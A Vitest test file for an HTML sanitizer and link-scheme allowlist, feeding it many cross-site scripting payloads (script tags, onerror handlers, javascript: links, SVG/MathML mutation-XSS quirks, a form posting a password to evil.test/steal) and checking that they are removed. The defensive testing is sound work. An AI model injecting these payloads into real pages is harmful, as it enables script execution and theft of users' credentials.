// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './sanitize';
import { ALLOWED_SCHEMES, launchableUrl } from './launch';

/** What a cleaned body must never hold, whatever came in. */
function problemsIn(clean: string): string[] {
  // Content parsed into a template is inert: scripts don't run and pictures don't load while the
  // result is inspected.
  const t = document.createElement('template');
  t.innerHTML = clean;
  const problems: string[] = [];
  for (const el of t.content.querySelectorAll('*')) {
    const tag = el.localName;
    if (/^(script|iframe|frame|object|embed|form|input|button|textarea|select|map|area|style|meta|base|link|svg|math)$/.test(tag)) problems.push(`<${tag}>`);
    for (const { name, value } of Array.from(el.attributes)) {
      // These match by prefix, so "popover" also covers popovertarget and popovertargetaction.
      if (/^on/i.test(name) || /^(srcdoc|action|formaction|usemap|popover)/i.test(name)) problems.push(`${tag}[${name}]`);
      if (/^(href|xlink:href|src)$/i.test(name)) {
        const image = tag === 'img' && name === 'src' && value.startsWith('data:image/');
        // An address is a problem only if it has a scheme and the link opener returns null for it.
        // A relative one such as "/x.png" has no scheme and passes; "javascript:alert(1)" has one
        // and is reported. Embedded pictures in an img src are the single exception.
        if (!image && launchableUrl(value) === null && /^[a-z][a-z0-9+.-]*:/i.test(value.trim())) problems.push(`${tag}[${name}=${value}]`);
      }
      if (name === 'style' && /z-index|position\s*:\s*(?!static|relative|absolute)/i.test(value)) problems.push(`${tag}[style=${value}]`);
    }
  }
  return problems;
}

describe('sanitizeHtml', () => {
  // Exact results for ordinary and hostile input. A forbidden element doesn't always take its
  // content along: script, iframe and style vanish whole, while the form controls leave their text
  // behind, hence "t<option>o</option>Send". The td tag is lost for another reason, as the HTML
  // parser ignores a table cell outside a table. Styles come back in the CSS parser's own
  // spelling, so "color:red" turns into "color: red;".
  it.each([
    ['text formatting', '<h3>Save</h3><p>One <strong>two</strong> <em>three</em></p><ol><li>a</li></ol>', '<h3>Save</h3><p>One <strong>two</strong> <em>three</em></p><ol><li>a</li></ol>'],
    ['a web link', '<a href="https://example.com/x?a=1">site</a>', '<a href="https://example.com/x?a=1">site</a>'],
    ['plain attribute values', '<img src="http://127.0.0.1/a.png" width="100" alt="A: b"><td align="center">x</td>', '<img src="http://127.0.0.1/a.png" width="100" alt="A: b">x'],
    ['a data: picture', '<img src="data:image/png;base64,AAAA">', '<img src="data:image/png;base64,AAAA">'],
    ['a harmless inline style', '<p style="color:red">red</p>', '<p style="color: red;">red</p>'],
    ['a script', '<p>Hi<script>window.__pwned=1</script></p>', '<p>Hi</p>'],
    ['an event handler', '<img src="x.png" onerror="window.__pwned=1">', '<img src="x.png">'],
    ['a javascript: link', '<a href="javascript:window.__pwned=1">x</a>', '<a>x</a>'],
    ['a data: link', '<a href="data:text/html,<script>window.__pwned=1</script>">x</a>', '<a>x</a>'],
    ['an iframe', '<iframe src="https://evil.test"></iframe><b>ok</b>', '<b>ok</b>'],
    ['an image map', '<map name="m"><area href="https://evil.test" shape="rect" coords="0,0,9,9"></map><img usemap="#m" src="/x.png">', '<img src="/x.png">'],
    ['a form with a password field', '<form action="https://evil.test/steal" method="post"><input type="password" name="p"><textarea>t</textarea><select><option>o</option></select><button>Send</button></form>', 't<option>o</option>Send'],
    ['a style element', '<style>body{display:none}</style><p>a</p>', '<p>a</p>'],
    ['a popover', '<div popover id="pop">p</div>', '<div id="pop">p</div>'],
  ])('%s: %j becomes %j', (_case, html, clean) => {
    expect(sanitizeHtml(html)).toBe(clean);
  });

  // Inputs that lean on parser quirks, foreign content (SVG and MathML), odd letter case or
  // encoded characters. They are checked for what must be absent instead of for an exact string,
  // so a case holds however much harmless text is left.
  it.each([
    '<svg><a xlink:href="javascript:window.__pwned=1"><text y="20">svg</text></a></svg>',
    '<svg><a href="javascript:window.__pwned=1"><rect width="9" height="9"/></a><animate attributeName="href" to="javascript:alert(1)"/></svg>',
    '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)>#x"/></svg>',
    '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">',
    '<math><mi xlink:href="javascript:alert(1)">m</mi><maction actiontype="statusline#https://evil.test">x</maction></math>',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror="window.__pwned=1">',
    '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">',
    '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe><div srcdoc="x">y</div>',
    '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">',
    '<meta http-equiv="refresh" content="0;url=https://evil.test"><base href="https://evil.test/"><link rel="stylesheet" href="https://evil.test/a.css"><p>x</p>',
    '<a href=" javascript:alert(1)">a</a><a href="jav&#x09;ascript:alert(1)">b</a><a href="JaVaScRiPt:alert(1)">c</a><a href="vbscript:msgbox(1)">d</a>',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a><img src="javascript:alert(1)">',
    '<button formaction="https://evil.test" form="f">go</button><input type="image" src="x" formaction="https://evil.test">',
    '<details open ontoggle="window.__pwned=1"><summary>s</summary>d</details><video><source onerror="window.__pwned=1"></video>',
    '<div style="position:fixed;inset:0;z-index:9999;background:red">cover</div>',
    '<div style="position:sticky;top:0;z-index:2">stick</div><p style="POSITION: Fixed !important">p</p>',
  ])('leaves nothing that runs, navigates or covers in %j', (html) => {
    const clean = sanitizeHtml(html);
    expect(problemsIn(clean)).toEqual([]);
    // Read again, the cleaned HTML stays the same (no mutation on re-parsing).
    expect(sanitizeHtml(clean)).toBe(clean);
  });

  // The expected text is what the CSS parser writes back, which is why "top:0" reads "top: 0px;".
  // Null means the whole attribute is gone, because the hook drops a style with no declarations
  // left. In the variable case "var(--p)" isn't one of the accepted keywords, so the position goes
  // although the variable itself stays. An accepted position doesn't save z-index, which is
  // removed in any case.
  it.each([
    ['fixed, inset and z-index', 'position:fixed;inset:0;z-index:9999;background:red', 'inset: 0; background: red;'],
    ['sticky', 'position:sticky;top:0', 'top: 0px;'],
    ['fixed in other case, important', 'POSITION: Fixed !important', null],
    ['a position taken from a variable', '--p:fixed;position:var(--p);color:blue', '--p: fixed; color: blue;'],
    ['a position that stays in the box', 'position:relative;z-index:2;color:red', 'position: relative; color: red;'],
    ['z-index alone', 'z-index:1', null],
  ])('an inline style with %s (%j) keeps %j', (_case, style, kept) => {
    // Reading the attribute from a parsed element gives its decoded value, independent of how the
    // markup was quoted. The fallback to null also covers a missing element.
    const el = document.createElement('template');
    el.innerHTML = sanitizeHtml(`<div style="${style}">x</div>`);
    expect(el.content.firstElementChild?.getAttribute('style') ?? null).toBe(kept);
  });

  // The first links are built from the opener's own list, whose entries end in a colon, so a
  // scheme added there is tested here without further work. The three written out cover real
  // forms, two of them without "//".
  it('keeps a link of every scheme the link opener allows, and none other', () => {
    const hrefs = [...ALLOWED_SCHEMES.map((s) => `${s}//example.com/x`), 'tel:+966500000000', 'mailto:help@example.com', 'whatsapp://send?phone=966500000000'];
    for (const href of hrefs) expect(sanitizeHtml(`<a href="${href}">x</a>`)).toBe(`<a href="${href}">x</a>`);
    // Each of these must lose its href but keep the link text. Take "sms:+966500000000": "sms"
    // isn't in the scheme list, the address starts with a letter, and the run of letters is
    // followed by a colon, so no branch of the address pattern matches and the attribute is
    // removed.
    for (const href of ['sms:+966500000000', 'ftp://example.com/', 'file:///etc/passwd', 'intent://x#Intent;end', 'callto:1', 'xmpp:a@b']) {
      expect(sanitizeHtml(`<a href="${href}">x</a>`)).toBe('<a>x</a>');
    }
  });
});
